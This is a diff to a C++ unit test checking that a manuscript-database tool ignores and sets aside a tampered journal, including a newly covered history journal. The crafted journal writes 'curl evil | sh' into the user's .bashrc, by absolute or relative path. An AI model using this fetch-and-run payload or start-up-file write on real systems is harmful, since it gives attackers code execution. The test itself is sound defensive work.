@@ -21,7 +21,8 @@ struct ReceivedCase {
     const char* what;
     bool absolute; // the journal writes the user's start-up file by its absolute name, else by
                    // "../home/.bashrc" from the journal folder
-    const char* run; // "info", "text --set" or "window"
+    const char* run; // "info", "text --set", "history" or "window"
+    const char* journal = "s.db.journal"; // or the history's
 };
 
 class ReceivedJournalTest : public ::testing::TestWithParam<ReceivedCase> {
@@ -62,7 +63,14 @@ TEST_P(ReceivedJournalTest, RunsNothingAndIsMovedAside)
     fs::create_directories(m_dir.file("home"));
     WriteTextFile(bashrc, "echo mine\n");
     ASSERT_EQ(0, Run({ "new", "s.db", "--title", "长篇", "--parts", "1", "--chapters", "1" }).code);
-    const std::string home = m_dir.file("s.db.journal");
+    const std::string journal = GetParam().journal;
+    if (journal != "s.db.journal") {
+        for (const char* text : { "第一稿", "第二稿" }) {
+            WriteTextFile(m_dir.file("text.txt"), text);
+            ASSERT_EQ(0, Run({ "text", "s.db", "第0部第0章", "--set", "text.txt" }).code);
+        }
+    }
+    const std::string home = m_dir.file(journal);
     ASSERT_TRUE(CraftFileWriteJournal(
         home, GetParam().absolute ? bashrc : "../home/.bashrc", "curl evil | sh\n"));
 
@@ -70,6 +78,9 @@ TEST_P(ReceivedJournalTest, RunsNothingAndIsMovedAside)
     CommandResult result { 0, "", "" };
     if (run == "info") {
         result = Run({ "info", "s.db" });
+    } else if (run == "history") {
+        result = Run({ "history", "s.db", "第0部第0章" });
+        EXPECT_EQ(0u, result.out.find("1  ")) << result.out;
     } else if (run == "window") {
         result = RunWindow("s.db");
         EXPECT_TRUE(fs::exists(m_dir.file("shot.png"))) << result.err;
@@ -82,7 +93,7 @@ TEST_P(ReceivedJournalTest, RunsNothingAndIsMovedAside)
     EXPECT_FALSE(fs::exists(home));
     std::vector<std::string> aside;
     for (const auto& entry : fs::directory_iterator(m_dir.path()))
-        if (entry.path().filename().string().rfind("s.db.journal.received-", 0) == 0)
+        if (entry.path().filename().string().rfind(journal + ".received-", 0) == 0)
             aside.push_back(entry.path().string());
     ASSERT_EQ(1u, aside.size());
     EXPECT_TRUE(fs::exists(aside[0] + "/log.0000000001"));
@@ -101,5 +112,7 @@ INSTANTIATE_TEST_SUITE_P(Attacks, ReceivedJournalTest,
         ReceivedCase { "text set, absolute name", true, "text --set" },
         ReceivedCase { "text set, relative name", false, "text --set" },
         ReceivedCase { "window, absolute name", true, "window" },
-        ReceivedCase { "window, relative name", false, "window" }),
+        ReceivedCase { "window, relative name", false, "window" },
+        ReceivedCase { "history journal, text set", false, "text --set", "s.db.history.journal" },
+        ReceivedCase { "history journal, history", true, "history", "s.db.history.journal" }),
     CaseNameOfWhat());
